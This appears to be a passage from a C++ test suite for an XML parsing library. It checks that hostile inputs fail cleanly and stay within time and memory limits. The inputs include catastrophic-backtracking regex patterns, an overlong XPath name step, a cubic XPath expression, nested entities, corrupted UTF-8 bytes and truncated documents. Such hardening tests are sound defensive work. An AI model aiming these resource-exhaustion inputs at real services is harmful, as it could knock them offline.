    while (dirent *e = readdir(d))
        if (e->d_name[0] != '.') files.push_back(dir + "/" + e->d_name);
    closedir(d);
    ASSERT_FALSE(files.empty());
    for (const std::string &file : files) {
        std::ifstream in(file, std::ios::binary);
        std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
        auto t0 = std::chrono::steady_clock::now();
        std::fflush(nullptr);
        pid_t pid = fork();
        ASSERT_GE(pid, 0);
        if (pid == 0) {
            LLVMFuzzerTestOneInput(reinterpret_cast<const uint8_t *>(bytes.data()), bytes.size());
            _exit(0);
        }
        int status = 0;
        waitpid(pid, &status, 0);
        double seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
        std::printf("[ measure  ] %-26s %8.3f s\n", file.substr(dir.size() + 1).c_str(), seconds);
        EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << file;
        // Each takes well under a second in this build and in the fuzzing
        // one; before sets replaced backtracking, seconds to minutes.
        EXPECT_LT(seconds, 2) << file;
    }
}
#endif

// --- other surfaces: validation, regular expressions, XPath ----------------------

struct SurfaceHostile {
    const char *name;
    std::function<bool()> run;  // true when the surface answered as it must
    double maxSeconds;
};

void PrintTo(const SurfaceHostile &h, std::ostream *os) { *os << h.name; }

// A non-deterministic model must not wave content through: the document is
// invalid on every run.
bool nonDeterministicModelRejected() {
    const char doc[] =
        "<!DOCTYPE r [<!ELEMENT r ((a,b)|(a,c))><!ELEMENT evil EMPTY><!ELEMENT a EMPTY>"
        "<!ELEMENT b EMPTY><!ELEMENT c EMPTY>]><r><evil/><evil/></r>";
    xmlDocPtr d = xmlReadMemory(doc, sizeof doc - 1, nullptr, nullptr, 0);
    if (!d) return false;
    bool ok = true;
    for (int run = 0; run < 2; ++run) {
        xmlValidCtxtPtr v = xmlNewValidCtxt();
        ok = ok && xmlValidateDocument(v, d) == 0;
        xmlFreeValidCtxt(v);
    }
    xmlFreeDoc(d);
    return ok;
}

// Matching is linear in the string whatever the pattern: each of these
// took minutes (or exhausted the backtracking limit) before.
bool regexpLinear(const char *pattern, size_t n, const char *tail, int expected) {
    xmlRegexpPtr re = xmlRegexpCompile(reinterpret_cast<const xmlChar *>(pattern));
    if (!re) return false;
    std::string s = std::string(n, 'a') + tail;
    int r = xmlRegexpExec(re, reinterpret_cast<const xmlChar *>(s.c_str()));
    xmlRegFreeRegexp(re);
    return r == expected;
}

// A name step longer than the compiler's limit is refused, streamed or not.
bool longNameRefused() {
    for (const char *lead : {"//", "/", ""}) {
        std::string e = lead + std::string(60000, 'n');
        xmlXPathCompExprPtr c = xmlXPathCompile(reinterpret_cast<const xmlChar *>(e.c_str()));
        xmlResetLastError();
        if (c) {
            xmlXPathFreeCompExpr(c);
            return false;
        }
    }
    return true;
}

// A cubic expression over 2,000 nodes stops at the operation limit a
// caller sets (the tool sets one by default).
bool cubicStopsAtLimit() {
    std::string text = "<r>" + repeat("<a/>", 2000) + "</r>";
    xmlDocPtr d = xmlReadMemory(text.data(), int(text.size()), nullptr, nullptr, 0);
    xmlXPathContextPtr c = xmlXPathNewContext(d);
    c->opLimit = 1000000;
    xmlXPathObjectPtr r = xmlXPathEvalExpression(
        reinterpret_cast<const xmlChar *>("count(//a[count(//a[count(//a) > 0]) > 0])"), c);
    bool stopped = !r && c->opCount == c->opLimit;
    xmlXPathFreeObject(r);
    xmlXPathFreeContext(c);
    xmlFreeDoc(d);
    xmlResetLastError();
    return stopped;
}

const SurfaceHostile kSurfaceHostile[] = {
    {"NonDeterministicModel", nonDeterministicModelRejected, 2},
    {"RegexpAlternationRun", [] { return regexpLinear("(a|aa)*c", 550000, "c", 1); }, 5},
    {"RegexpAlternationRunFails", [] { return regexpLinear("(a|aa)*c", 550000, "", 0); }, 5},
    {"RegexpNestedStars", [] { return regexpLinear("(a*)*(a*)*c", 200000, "c", 1); }, 5},
    {"RegexpCountedGroup", [] { return regexpLinear("(a|aa){2,}c", 200000, "c", 1); }, 5},
    {"XPathLongNameStep", longNameRefused, 2},
    {"XPathCubicExpression", cubicStopsAtLimit, 10},
};

class SurfaceHostileTable : public ::testing::TestWithParam<SurfaceHostile> {};

TEST_P(SurfaceHostileTable, AnswersWithinBounds) {
    const SurfaceHostile &h = GetParam();
    xmlInitParser();
    PeakMemory mem;
    long long before = mem.live();
    mem.resetPeak();
    auto t0 = std::chrono::steady_clock::now();
    bool ok;
    {
        ErrorLog log;  // keeps the expected reports off standard error
        ok = h.run();
    }
    double seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
    std::printf("[ measure  ] %-26s %8.3f s %9.1f MB peak\n", h.name, seconds,
                static_cast<double>(mem.peak() - static_cast<size_t>(before)) / kMB);
    EXPECT_TRUE(ok);
    EXPECT_LT(seconds, h.maxSeconds);
    EXPECT_LT(mem.peak() - static_cast<size_t>(before), 256 * kMB);
    xmlResetLastError();
    EXPECT_EQ(mem.live(), before);
}

INSTANTIATE_TEST_SUITE_P(Reliability, SurfaceHostileTable, ::testing::ValuesIn(kSurfaceHostile),
                         [](const auto &info) { return std::string(info.param.name); });

// An entity substituted into an attribute value brings its own references
// expanded, and an unsubstituted one is still measured.
TEST(HostileEntities, AttributeValuesExpandNestedEntities) {
    const char doc[] =
        "<!DOCTYPE r [<!ENTITY a 'x&#9;y'><!ENTITY b '&a;-&a;'>]><r v='&b;'/>";
    xmlDocPtr d = xmlReadMemory(doc, sizeof doc - 1, nullptr, nullptr, XML_PARSE_SUBST_ENTITIES);
    ASSERT_NE(d, nullptr);
    xmlChar *v = xmlGetProp(xmlDocGetRootElement(d), reinterpret_cast<const xmlChar *>("v"));
    EXPECT_STREQ(reinterpret_cast<const char *>(v), "x y-x y");
    xmlFree(v);
    xmlFreeDoc(d);
}

// --- malformed UTF-8 ---------------------------------------------------------

const char kShort[] =
    "<?xml version=\"1.0\"?>\n<r a=\"vvv\" b='www'>ttt<b/><!--ccc--><?p ddd?><![CDATA[xxx]]>"
    "&#65;<q:e xmlns:q=\"urn:q\">zzz</q:e></r>\n";

// Every byte replaced in turn by each of three bytes that cannot stand
// there in UTF-8: the parse fails cleanly.  Inside character data, values,
// comments, PI data and CDATA, where the grammar decodes characters, the
// failure is the encoding error; where it expects a particular ASCII byte
// (a quote, a bracket, a name start) it reports that syntax error first.
TEST(HostileUtf8, EveryBadByteAtEveryPositionFails) {
    xmlInitParser();
    const std::string good = kShort;
    std::vector<bool> decoded(good.size(), false);
    for (const char *payload : {"vvv", "www", "ttt", "ccc", "ddd", "xxx", "zzz"}) {
        size_t at = good.find(payload);
        ASSERT_NE(at, std::string::npos);
        for (size_t k = at; k < at + 3; ++k) decoded[k] = true;
    }
    int encodingErrors = 0;
    for (Feed feed : {Feed::Memory, Feed::Push}) {
        for (unsigned char bad : {0xFF, 0xC0, 0x80}) {
            for (size_t i = 0; i < good.size(); ++i) {
                std::string doc = good;
                doc[i] = static_cast<char>(bad);
                PeakMemory mem;
                ErrorLog log;
                Outcome out = parse(doc, 0, feed, mem, 7);
                SCOPED_TRACE("byte " + std::to_string(i) + " = " + std::to_string(bad) +
                             (feed == Feed::Push ? " push" : " memory"));
                EXPECT_FALSE(out.parsed);
                EXPECT_GT(log.total, 0);
                bool encoding = log.has(XML_DOMAIN_PARSER, XML_ERR_INVALID_CHAR);
                encodingErrors += encoding;
                if (decoded[i]) {
                    EXPECT_TRUE(encoding) << log.summary();
                }
                EXPECT_EQ(out.leftBytes, 0);
            }
        }
    }
    std::printf("[ measure  ] %d of %zu corrupted documents raised the encoding error\n",
                encodingErrors, 6 * good.size());
}

// --- truncation --------------------------------------------------------------

const char kProlog[] =
    "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
    "<!DOCTYPE r [\n"
    "<!ELEMENT r ANY>\n"
    "<!ATTLIST r d CDATA \"dv\" xmlns:q CDATA #FIXED \"urn:q\">\n"
    "<!ENTITY e \"ent <i>x</i> &#233;\">\n"
    "<!ENTITY % p \"<!ENTITY f 'F'>\">\n"
    "%p;\n"
    "<!NOTATION n SYSTEM \"n\">\n"
    "<!-- dtd comment --><?dtd-pi data?>\n"
    "]>\n"
    "<!-- before --><?pi x?>\n";
const char kRoot[] =
    "<r xmlns=\"urn:a\" xmlns:p=\"urn:p\" a=\"1\" p:b=\"&amp;&#x41;\">t&#65;"
    "<![CDATA[c<d>]]>&e;&f;<p:x y='z'>\xC3\xA9</p:x><!-- in --><?q?><e/></r>";
// Each piece of the epilogue ends a well-formed prefix.
const char *const kEpilog[] = {"\n", "<!-- after -->", "\n", "<?end?>", "\n"};

// Every prefix of the document fails cleanly, except those that are
// themselves documents: the root and any whole run of the epilogue.
TEST(HostileTruncation, EveryPrefixFailsUnlessWellFormed) {
    xmlInitParser();
    std::string full = std::string(kProlog) + kRoot;
    std::set<size_t> wellFormed = {full.size()};
    for (const char *piece : kEpilog) {
        full += piece;
        wellFormed.insert(full.size());
    }
    for (int options : {0, int(XML_PARSE_SUBST_ENTITIES | XML_PARSE_DEFAULT_ATTRS)}) {
        for (Feed feed : {Feed::Memory, Feed::Push}) {
            for (size_t n = 0; n <= full.size(); ++n) {
                PeakMemory mem;
                ErrorLog log;
                Outcome out = parse(full.substr(0, n), options, feed, mem, 5);
                bool expected = wellFormed.count(n) != 0;
                SCOPED_TRACE("prefix " + std::to_string(n) + (feed == Feed::Push ? " push" : "") +
                             " options " + std::to_string(options));
                EXPECT_EQ(out.parsed, expected) << log.summary();
                if (!expected) {
                    EXPECT_GT(log.total, 0);
                }
                EXPECT_EQ(out.leftBytes, 0);
            }
        }
    }
}

}  // namespace
